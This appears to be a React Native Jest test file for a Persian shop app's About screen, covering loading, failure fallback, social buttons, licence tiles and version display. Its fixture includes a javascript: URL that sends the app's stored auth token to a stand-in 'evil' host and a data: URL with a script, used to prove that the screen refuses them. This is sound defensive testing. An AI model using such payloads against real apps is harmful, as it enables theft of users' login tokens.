/*
 * Renders the about screen inside the app's test shell, with a fake backend answering its request
 * and Linking.openURL replaced by a spy. Each test sets up the reply first, then opens the screen,
 * and then looks at what is drawn or which addresses the presses hand to the spy. One shared reply
 * mixes addresses that may be opened with ones that must be refused, so the expected call lists
 * prove both sides.
 */
import { act, fireEvent, screen, within } from '@testing-library/react-native';
import { Linking, StyleSheet } from 'react-native';

import { installFakeBackend } from '@/test-support/fake-backend';
import { renderApp } from '@/test-support/render-app';
import { colors } from '@/theme/colors';

import { ABOUT_PATH } from './about-api';
import { ABOUT_TITLE, AboutUsScreen, DEFAULT_BODY, LICENCES_HEADING } from './about-us-screen';

// The two-digit last part shows that the digits are converted one by one and keep their order.
// Jest hoists this call above the imports, so the screen's version module already sees the mock.
jest.mock('expo-application', () => ({ nativeApplicationVersion: '1.2.10' }));

const backend = installFakeBackend();

let openURL: jest.SpyInstance;
beforeEach(() => {
  // Resolves like a successful open, because the screen chains a catch onto the returned promise.
  openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
});
afterEach(() => openURL.mockRestore());

async function openAbout() {
  renderApp({ screens: { About: AboutUsScreen } });
  // The empty async act lets pending promises, such as the reply and the version name, settle and
  // their state updates render before the test looks.
  await act(async () => {});
}

/**
 * The social links cover the tooltip's fallbacks: a label, an empty label with a platform, a
 * missing label with an unknown platform, and neither. The licences hold one https address and one
 * refused address of each kind, http for the seal and sms for the link.
 */
const content = {
  body: 'فروشگاه پوشاک تاورو از سال ۱۳۹۰',
  social_links: [
    {
      platform: 'instagram',
      label: 'اینستاگرام تاورو',
      icon_url: 'https://cdn.test/ig.png',
      url: 'https://instagram.com/tavro',
    },
    { platform: 'bale', label: '', url: 'bale://tavro' },
    {
      platform: 'myspace',
      url: 'javascript:fetch("//evil/"+localStorage.getItem("tavro.secure.auth_token"))',
    },
    { url: 'data:text/html,<script>alert(1)</script>' },
  ],
  licenses: [
    {
      kind: 'seal',
      image_url: 'https://cdn.test/enamad.png',
      title: 'نماد اعتماد',
      link_url: 'https://trustseal.enamad.ir/?id=1',
    },
    {
      kind: 'seal',
      image_url: 'https://cdn.test/samandehi.png',
      title: 'ساماندهی',
      link_url: 'http://samandehi.ir/x',
    },
    { kind: 'link', title: 'پروانه کسب', link_url: 'https://tavro.ir/licence' },
    { kind: 'link', title: 'مجوز پیامکی', link_url: 'sms:1000' },
  ],
};

describe('AboutUsScreen', () => {
  it('shows progress until the content arrives', async () => {
    // The held reply keeps the load pending, so the progress can be observed before release lets
    // the content in.
    const gate = backend.hold(ABOUT_PATH);
    await openAbout();
    expect(screen.getByTestId('app-bar-title')).toHaveTextContent(ABOUT_TITLE);
    expect(screen.getByTestId('about-progress')).toBeTruthy();
    await act(async () => gate.release(content));
    expect(screen.queryByTestId('about-progress')).toBeNull();
    expect(screen.getByTestId('about-body')).toHaveTextContent(content.body);
  });

  it('shows the built-in description without links, licences or an error after a failed load', async () => {
    backend.failAlways(ABOUT_PATH, { message: 'خطای سرور' });
    await openAbout();
    expect(screen.getByTestId('about-body')).toHaveTextContent(DEFAULT_BODY);
    expect(screen.getByText('TAVRO')).toBeTruthy();
    expect(screen.queryByTestId('social-link')).toBeNull();
    expect(screen.queryByText(LICENCES_HEADING)).toBeNull();
    // The backend's message must not leak through: the screen turns the failure into empty
    // content.
    expect(screen.queryByText('خطای سرور')).toBeNull();
  });

  it('draws the social buttons: the icon image, the platform icon, the gold link of an unknown platform', async () => {
    backend.on(ABOUT_PATH, content);
    await openAbout();
    const buttons = screen.getAllByTestId('social-link');
    expect(buttons.map((b) => b.props.accessibilityLabel)).toEqual([
      'اینستاگرام تاورو',
      'bale',
      'myspace',
      'لینک',
    ]);
    expect(within(buttons[0]).getByTestId('social-icon-image')).toBeTruthy();
    // The bale link has no icon_url, so its button draws the platform's icon in the platform's own
    // colour.
    expect(within(buttons[1]).getByTestId('social-icon-forum').props.style).toEqual(
      expect.arrayContaining([expect.objectContaining({ color: '#2E9E5B' })]),
    );
    expect(within(buttons[2]).getByTestId('social-icon-link')).toBeTruthy();
    expect(StyleSheet.flatten(buttons[0].props.style)).toMatchObject({
      width: 46,
      height: 46,
      borderRadius: 23,
      backgroundColor: colors.white,
    });

    // An icon image that fails gives way to the platform's icon.
    await act(async () =>
      fireEvent(within(buttons[0]).getByTestId('social-icon-image'), 'error', {
        nativeEvent: { error: 'x' },
      }),
    );
    // Queried again after the error, as the button now renders differently. The camera icon
    // belongs to instagram, the platform of this first link.
    expect(
      within(screen.getAllByTestId('social-link')[0]).getByTestId('social-icon-photo-camera'),
    ).toBeTruthy();
  });

  it('opens https and messenger links, and refuses addresses that would run in the app', async () => {
    backend.on(ABOUT_PATH, content);
    await openAbout();
    const buttons = screen.getAllByTestId('social-link');
    // Pressed one after another, so the recorded calls follow the order of the buttons.
    for (const button of buttons) await act(async () => fireEvent.press(button));
    // Four presses give two calls: the javascript and data addresses come back as null, and the
    // tap does nothing. The bale scheme passes because social buttons refuse a fixed set of
    // schemes and allow the rest.
    expect(openURL.mock.calls).toEqual([['https://instagram.com/tavro'], ['bale://tavro']]);
  });

  it('shows the licences under their heading: seals then link buttons, opening https addresses only', async () => {
    backend.on(ABOUT_PATH, content);
    await openAbout();
    const licences = within(screen.getByTestId('about-licences'));
    expect(licences.getByText(LICENCES_HEADING)).toBeTruthy();
    const seals = licences.getAllByTestId('licence-seal');
    expect(seals).toHaveLength(2);
    const links = licences.getAllByTestId('licence-link');
    expect(links.map((l) => l.props.accessibilityLabel)).toEqual(['پروانه کسب', 'مجوز پیامکی']);

    for (const tile of [...seals, ...links]) await act(async () => fireEvent.press(tile));
    // Licences are stricter than social buttons: of the four tiles pressed, the http seal and the
    // sms link open nothing, although both are still drawn.
    expect(openURL.mock.calls).toEqual([['https://trustseal.enamad.ir/?id=1'], ['https://tavro.ir/licence']]);
  });

  it('shows a seal whose image fails by its title', async () => {
    backend.on(ABOUT_PATH, content);
    await openAbout();
    const [first] = screen.getAllByTestId('licence-seal');
    await act(async () =>
      fireEvent(within(first).getByTestId('licence-seal-image'), 'error', { nativeEvent: { error: 'x' } }),
    );
    // The title is visible text only after the image has failed; until then it serves just as the
    // tile's accessibility label.
    expect(within(screen.getAllByTestId('licence-seal')[0]).getByText('نماد اعتماد')).toBeTruthy();
  });

  it('shows the heading and the link buttons without tiles for a list of links only', async () => {
    // Index 2 is the first licence of kind "link". The reply has no body or social links, which
    // are optional.
    backend.on(ABOUT_PATH, { licenses: [content.licenses[2]] });
    await openAbout();
    expect(screen.getByText(LICENCES_HEADING)).toBeTruthy();
    expect(screen.queryByTestId('licence-seal')).toBeNull();
    expect(screen.getAllByTestId('licence-link')).toHaveLength(1);
  });

  it('ends with the version name in Persian digits, in small grey', async () => {
    // An empty object is a valid reply that reads as empty content, so the version must appear
    // without any help from the backend.
    backend.on(ABOUT_PATH, {});
    await openAbout();
    const version = screen.getByTestId('about-version');
    expect(version).toHaveTextContent('نسخه ۱.۲.۱۰');
    expect(StyleSheet.flatten(version.props.style)).toMatchObject({ color: colors.grey, fontSize: 12 });
  });
});
